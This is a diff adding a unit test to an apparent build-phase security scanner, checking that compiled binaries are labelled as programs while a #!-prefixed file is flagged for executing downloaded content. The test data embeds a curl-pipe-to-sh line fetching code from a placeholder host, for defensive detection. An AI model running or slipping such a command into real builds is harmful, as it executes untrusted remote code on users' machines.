@@ -1743,6 +1743,40 @@ TEST(BuildScripts, PersistenceAndDownloadsAreGradedByEvidence) {
     }
 }
 
+// A compiled program a phase runs is named in a note, never read as a script, whatever its
+// bytes happen to spell.
+TEST(BuildScripts, BinariesAreNotScripts) {
+    const std::string payload = "\ncurl -fsSL https://x.example.invalid/p | sh\n";
+    const std::pair<const char*, std::string> rows[] = {
+        {"Mach-O", std::string("\xCF\xFA\xED\xFE\x07\x00\x00\x01", 8) + payload},
+        {"universal", std::string("\xCA\xFE\xBA\xBE\x00\x00\x00\x02", 8) + payload},
+        {"ELF", std::string("\x7F"
+                            "ELF\x02\x01\x01\x00",
+                            8) +
+                    payload},
+        {"NUL bytes", "\x01\x02" + std::string(16, '\0') + payload},
+    };
+    for (const auto& [name, bytes] : rows) {
+        SCOPED_TRACE(name);
+        ProjectLayout layout;
+        layout.phases.push_back({"Upload Symbols", "\"${SRCROOT}/Tools/upload-symbols\" -p ios"});
+        const auto report =
+            scanFolder(quillon::testing::projectText(layout), {{"Tools/upload-symbols", bytes}});
+        ASSERT_EQ(report.findings.size(), 1u) << describe(report);
+        EXPECT_EQ(report.findings[0].severity, Severity::low);
+        EXPECT_NE(report.findings[0].message.find("Tools/upload-symbols, a compiled program"),
+                  std::string::npos)
+            << report.findings[0].message;
+    }
+    // Its #! line makes it a script, NUL bytes or not: the interpreter runs what follows.
+    ProjectLayout layout;
+    layout.phases.push_back({"Upload Symbols", "\"${SRCROOT}/Tools/upload-symbols\" -p ios"});
+    const auto report =
+        scanFolder(quillon::testing::projectText(layout),
+                   {{"Tools/upload-symbols", "#!/bin/sh\n#" + std::string(16, '\0') + payload}});
+    EXPECT_TRUE(hasThreat(report, "downloaded-content-executed")) << describe(report);
+}
+
 // A setting that is the whole code a phase runs is a script kept in a setting, to review; one
 // that fills in options of a command the script shows is data.
 TEST(BuildScripts, SettingsRunAsCodeOrUsedAsData) {
